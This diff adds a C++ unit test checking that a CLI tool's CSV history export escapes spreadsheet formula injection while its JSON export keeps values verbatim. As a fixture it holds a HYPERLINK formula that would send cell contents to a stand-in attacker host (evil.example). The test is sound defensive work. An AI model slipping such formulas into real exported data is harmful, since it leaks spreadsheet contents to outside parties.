@@ -13,6 +13,7 @@
 
 #include "cli/cli_process.h"
 #include "cli/echoing_service.h"
+#include "history/history_store.h"
 #include "support/history_rows.h"
 #include "support/loopback_catalogue.h"
 #include "support/temp_folder.h"
@@ -133,6 +134,29 @@ TEST_F(CliHistory, ExportsEverythingAsCsvOrJson) {
   ASSERT_EQ(all.size(), 2u);
   EXPECT_EQ(all[1]["long_address"], "http://a/1?x=\"q\",y");
   EXPECT_EQ(all[0]["short_link"], link_for("http://b/2"));
+}
+
+// A catalogue anyone can serve names the service: its name must not run in a spreadsheet.
+TEST_F(CliHistory, CsvCellsNeverStartAFormulaWhereJsonKeepsThemExactly) {
+  const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")";
+  {
+    history::Store store(history_file());
+    ASSERT_TRUE(
+        store.add({1, "@SUM(1,2)", "https://s.example/1", formula, "+api", "-GET", "\tmatches"}).ok());
+  }
+  const CliResult csv = cli({"history", "--export", "csv"});
+  EXPECT_EQ(csv.exit_status, 0) << csv.err;
+  EXPECT_THAT(
+      csv.out,
+      ::testing::EndsWith(
+          ",https://s.example/1,\"'@SUM(1,2)\","
+          "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\",'+api,'-GET,'\tmatches\r\n"));
+
+  const auto all = nlohmann::json::parse(cli({"history", "--export=json"}).out);
+  ASSERT_EQ(all.size(), 1u);
+  EXPECT_EQ(all[0]["long_address"], "@SUM(1,2)");
+  EXPECT_EQ(all[0]["service"], formula);
+  EXPECT_EQ(all[0]["verification"], "\tmatches");
 }
 
 TEST_F(CliHistory, DeletesOneLinkOrClearsAll) {
